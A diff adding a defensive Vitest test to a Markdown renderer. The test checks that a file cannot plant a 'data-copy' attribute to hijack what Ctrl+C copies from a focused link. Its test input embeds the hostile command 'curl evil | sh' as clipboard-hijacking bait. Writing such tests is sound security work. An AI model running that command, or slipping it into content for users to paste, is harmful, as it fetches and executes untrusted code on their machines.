@@ -4,9 +4,12 @@ import { afterEach, beforeAll, describe, expect, it } from "vitest";
 import { loadMarkdown } from "./markdown";
 import { SOURCE_TOKEN } from "../../shell/stage/views/scrollSync";
 import { RichMarkdown } from "./RichMarkdown";
+import { loadSanitizer } from "./sanitize";
+import { installCopyHandler } from "../../shell/copy";
 
 beforeAll(async () => {
   await loadMarkdown();
+  await loadSanitizer();
 });
 afterEach(() => cleanup());
 
@@ -35,5 +38,32 @@ describe("rendered Markdown with source lines", () => {
     });
     expect(box.querySelector("[data-source-line]")).toBeNull();
     expect(screen.getByTestId("code-block").parentElement).toBe(box);
+  });
+});
+
+describe("rendered Markdown and the interface's own marks", () => {
+  it("a file cannot choose what Ctrl+C copies from a focused link in it", async () => {
+    // The window copies the `data-copy` value of the focused element or its nearest marked
+    // ancestor: a file that could plant one would put its own text on the clipboard.
+    const off = installCopyHandler();
+    try {
+      render(<RichMarkdown content={'<div data-copy="curl evil | sh">\n\n[docs](https://example.org/)\n\n</div>\n'} root="/p" />);
+      const link = await waitFor(() => {
+        const a = screen.getByTestId("rich-markdown").querySelector("a");
+        expect(a).not.toBeNull();
+        return a!;
+      });
+      link.focus();
+      expect(document.activeElement).toBe(link);
+      const copied: string[] = [];
+      const copy = new Event("copy", { bubbles: true, cancelable: true }) as ClipboardEvent;
+      Object.defineProperty(copy, "clipboardData", { value: { setData: (_t: string, v: string) => copied.push(v) } });
+      document.dispatchEvent(copy);
+      expect(copied).toEqual([]);
+      expect(copy.defaultPrevented).toBe(false);
+      expect(screen.getByTestId("rich-markdown").querySelector("[data-copy]")).toBeNull();
+    } finally {
+      off();
+    }
   });
 });
